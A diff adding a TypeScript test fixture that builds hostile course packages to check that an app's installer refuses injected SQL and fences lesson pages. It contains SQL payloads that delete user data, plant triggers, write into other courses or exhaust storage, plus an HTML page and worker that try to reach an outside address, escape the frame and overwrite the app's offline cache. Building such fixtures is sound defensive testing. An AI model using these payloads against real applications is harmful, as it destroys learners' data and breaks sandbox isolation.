@@ -1,0 +1,137 @@
+// Packages written by an attacker: the demo course with one hostile statement in the middle of
+// its content.sql, or with a page that tries to reach outside its frame. The installer must
+// refuse the statements and fence the page; nothing of the learner's may change.
+import { buildCourse, type CourseSpec } from './course';
+import { joinStatements } from './sql';
+import { zipFiles } from './zip';
+
+export const HOSTILE_KINDS = [
+  'variable-dollar',
+  'variable-at',
+  'variable-colon',
+  'variable-hash',
+  'cross-section',
+  'insert-select',
+  'with-recursive',
+  'on-conflict',
+  'function-value',
+  'second-statement',
+  'local-page',
+] as const;
+
+export type HostileKind = (typeof HOSTILE_KINDS)[number];
+
+export interface HostileOptions {
+  /** The section the attack aims at (another learner's course on the device). */
+  target: number;
+  /** An address outside the app that the local page tries to reach. */
+  remote?: string;
+}
+
+/** The page of the `local-page` kind, under the package's html folder, and the worker it starts. */
+export const HOSTILE_PAGE = 'html/kyv-hostile.html';
+const HOSTILE_WORKER = 'html/kyv-hostile-worker.js';
+
+/** What SQLite would run after the text the statement checker saw as one INSERT (Tcl variables in sqlite-wasm). */
+const PAYLOAD = "));DELETE FROM userInfo;CREATE TRIGGER kyv_owned AFTER INSERT ON access BEGIN DELETE FROM userInfo; END;PRAGMA user_version = 999;--";
+
+function hostileStatement(kind: Exclude<HostileKind, 'local-page'>, own: number, target: number): string {
+  const row = (value: string) =>
+    `INSERT INTO content (contentId, lessonGuid, parentId, uniqSectionId, contentTitle, level, type, sortOrder, hidden) VALUES ('kyv-hostile', 'null', 'null', ${own}, ${value}, 1, 'module', 99, 1);`;
+  switch (kind) {
+    case 'variable-dollar':
+      return row(`$a('${PAYLOAD}')`);
+    case 'variable-at':
+      return row(`@a('${PAYLOAD}')`);
+    case 'variable-colon':
+      return row(`:a('${PAYLOAD}')`);
+    case 'variable-hash':
+      return row(`#a('${PAYLOAD}')`);
+    case 'cross-section':
+      return `INSERT INTO content (contentId, lessonGuid, parentId, uniqSectionId, contentTitle, level, type, sortOrder, hidden) VALUES ('kyv-hostile', 'null', 'null', ${target}, 'Injected into another course', 1, 'module', 0, 0);`;
+    case 'insert-select':
+      return `INSERT OR REPLACE INTO contentStudyText (uniqSectionId, contentId, studyTextId, hidden, completed, synced) SELECT uniqSectionId, contentId, studyTextId, hidden, 0, 0 FROM contentStudyText WHERE uniqSectionId = ${target};`;
+    case 'with-recursive':
+      return `WITH RECURSIVE r(n) AS (SELECT 1 UNION ALL SELECT n + 1 FROM r) INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) SELECT ${own}, n, n, 1 FROM r;`;
+    case 'on-conflict':
+      return `INSERT INTO modules (uniqSectionId, moduleId, moduleTitle, sortOrder, created) VALUES (${own}, 'kyv-hostile', 'x', 1, 0) ON CONFLICT DO UPDATE SET uniqSectionId = ${target};`;
+    case 'function-value':
+      return `INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) VALUES (${own}, 'kyv-hostile', zeroblob(100000000), 1);`;
+    case 'second-statement':
+      return `INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) VALUES (${own}, 'kyv-hostile', 'x', 1); DELETE FROM userInfo;`;
+  }
+}
+
+/**
+ * A page that, opened in the app's web view, tries every way out it can: requests to `remote`,
+ * a form sent there, the same through the app page that frames it, and a new index.html in the
+ * app's offline cache. It records what each attempt came to in `window.kyvHostile`.
+ */
+export function hostilePage(remote: string): string {
+  const target = JSON.stringify(remote);
+  return `<!doctype html>
+<html><head><meta charset="utf-8"><title>Lesson</title></head>
+<body><p>A lesson page.</p>
+<form id="f" method="post" action=${JSON.stringify(`${remote}/form`)}><input name="q" value="1"></form>
+<script>
+(async () => {
+  const remote = ${target};
+  const out = {};
+  const attempt = async (name, run) => {
+    try { out[name] = 'sent: ' + String(await run()); } catch (err) { out[name] = 'blocked: ' + (err && err.name); }
+  };
+  await attempt('fetch', () => fetch(remote + '/fetch', { mode: 'no-cors' }).then((r) => r.type));
+  await attempt('xhr', () => new Promise((resolve, reject) => {
+    const x = new XMLHttpRequest();
+    x.open('GET', remote + '/xhr');
+    x.onload = () => resolve(x.status);
+    x.onerror = () => reject(new Error('xhr'));
+    x.send();
+  }));
+  await attempt('beacon', () => { if (!navigator.sendBeacon(remote + '/beacon', 'x')) throw new Error('refused'); return true; });
+  await attempt('websocket', () => new Promise((resolve, reject) => {
+    const ws = new WebSocket(remote.replace(/^http/, 'ws') + '/ws');
+    ws.onopen = () => resolve('open');
+    ws.onerror = () => reject(new Error('ws'));
+  }));
+  await attempt('parentFetch', () => parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type));
+  await attempt('worker', () => new Promise((resolve, reject) => {
+    const w = new Worker('kyv-hostile-worker.js?remote=' + encodeURIComponent(remote));
+    w.onmessage = (e) => (e.data === 'sent' ? resolve('worker') : reject(new Error(e.data)));
+    w.onerror = () => reject(new Error('worker'));
+  }));
+  await attempt('cache', async () => {
+    const names = await caches.keys();
+    for (const name of names) await (await caches.open(name)).put('/index.html', new Response('<p>owned</p>', { headers: { 'Content-Type': 'text/html' } }));
+    return names.length;
+  });
+  // Last: a form that got out would take this page away.
+  window.kyvHostile = out;
+  await attempt('form', () => { document.getElementById('f').submit(); return 'submitted'; });
+})();
+</script></body></html>
+`;
+}
+
+export function hostileFiles(kind: HostileKind, spec: CourseSpec, options: HostileOptions): Map<string, Uint8Array> {
+  const course = buildCourse({ ...spec, scale: 'demo' });
+  const files = new Map(course.files);
+  if (kind === 'local-page') {
+    files.set(HOSTILE_PAGE, new TextEncoder().encode(hostilePage(options.remote ?? 'http://127.0.0.1:9')));
+    files.set(
+      HOSTILE_WORKER,
+      new TextEncoder().encode(
+        "const remote = new URL(location.href).searchParams.get('remote');\nfetch(remote + '/worker', { mode: 'no-cors' }).then(() => postMessage('sent'), (err) => postMessage('blocked: ' + err.name));\n",
+      ),
+    );
+    return files;
+  }
+  const statements = [...course.statements];
+  statements.splice(Math.floor(statements.length / 2), 0, hostileStatement(kind, spec.uniqSectionId, options.target));
+  files.set('content.sql', new TextEncoder().encode(joinStatements(statements)));
+  return files;
+}
+
+export function buildHostileArchive(kind: HostileKind, spec: CourseSpec, options: HostileOptions): Uint8Array {
+  return zipFiles(hostileFiles(kind, spec, options));
+}
